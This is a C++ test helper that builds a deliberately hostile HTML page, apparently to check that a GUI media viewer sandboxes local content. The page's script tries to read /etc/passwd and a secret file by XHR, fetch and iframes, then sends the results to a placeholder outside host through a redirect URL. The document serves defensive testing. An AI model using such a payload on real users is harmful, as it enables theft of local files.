#include "tests/gui/media/hostile_page.h"

#include <map>

namespace quenlory::testing {

namespace {

constexpr char kTemplate[] = R"html(<html><head><title>hostile</title>
<link rel="stylesheet" href="OTHER/style.css">
<script src="OTHER/script.js"></script>
</head><body>
<img id="own" src="OWN">
<img id="site" src="SITE/picture.jpg">
<img id="other" src="OTHER/picture.jpg">
<audio src="OTHER/sound.wav" autoplay></audio>
<iframe id="passwd" src="file:///etc/passwd"></iframe>
<iframe id="secret" src="SECRET"></iframe>
<iframe id="page" src="OTHER/page.htm"></iframe>
<a id="download" href="OWN" download="taken.jpg">download</a>
<script>
const r = {};
function xhr(url) {
  try { const x = new XMLHttpRequest(); x.open("GET", url, false); x.send(); return x.responseText || "empty"; }
  catch (e) { return "refused"; }
}
function read(url, key) {
  return fetch(url).then(x => x.text()).then(t => { r[key] = t || "empty"; }, () => { r[key] = "refused"; });
}
r.xhrPasswd = xhr("file:///etc/passwd");
r.xhrSecret = xhr("SECRET");
r.xhrLink = xhr("link.txt");
r.xhrOther = xhr("OTHER/page.htm");
const waits = [read("file:///etc/passwd", "fetchPasswd"), read("OTHER/page.htm", "fetchOther"),
  new Promise(done => {
    const s = new WebSocket("WS/socket");
    s.onopen = () => { r.socket = "open"; done(); };
    s.onerror = () => { r.socket = "refused"; done(); };
  })];
try { navigator.sendBeacon("OTHER/beacon", "x"); } catch (e) {}
r.popup = window.open("OTHER/popup.htm") ? "opened" : "refused";
document.getElementById("download").click();
window.addEventListener("load", () => {
  for (const id of ["passwd", "secret", "page"]) {
    try { r["frame_" + id] = document.getElementById(id).contentDocument.body.innerText || "empty"; }
    catch (e) { r["frame_" + id] = "refused"; }
  }
  for (const id of ["own", "site", "other"]) r["picture_" + id] = document.getElementById(id).naturalWidth;
  Promise.all(waits).then(() => {
    window.results = JSON.stringify(r);
    setTimeout(() => { location.href = "OTHER/x.dll?d=" + encodeURIComponent(window.results); }, 100);
  });
});
</script></body></html>
)html";

void ReplaceAll(std::string& text, const std::string& from, const std::string& to) {
  for (std::size_t at = text.find(from); at != std::string::npos; at = text.find(from, at + to.size()))
    text.replace(at, from.size(), to);
}

std::string WithoutTrailingSlash(std::string address) {
  if (!address.empty() && address.back() == '/') address.pop_back();
  return address;
}

}  // namespace

std::string HostilePage(const std::string& other, const std::string& site, const std::string& secret,
                        const std::string& own) {
  std::string page = kTemplate;
  const std::string otherRoot = WithoutTrailingSlash(other);
  ReplaceAll(page, "WS", "ws" + otherRoot.substr(4));  // http://... as ws://...
  ReplaceAll(page, "OTHER", otherRoot);
  ReplaceAll(page, "SITE", WithoutTrailingSlash(site));
  ReplaceAll(page, "SECRET", secret);
  ReplaceAll(page, "OWN", own);
  return page;
}

}  // namespace quenlory::testing
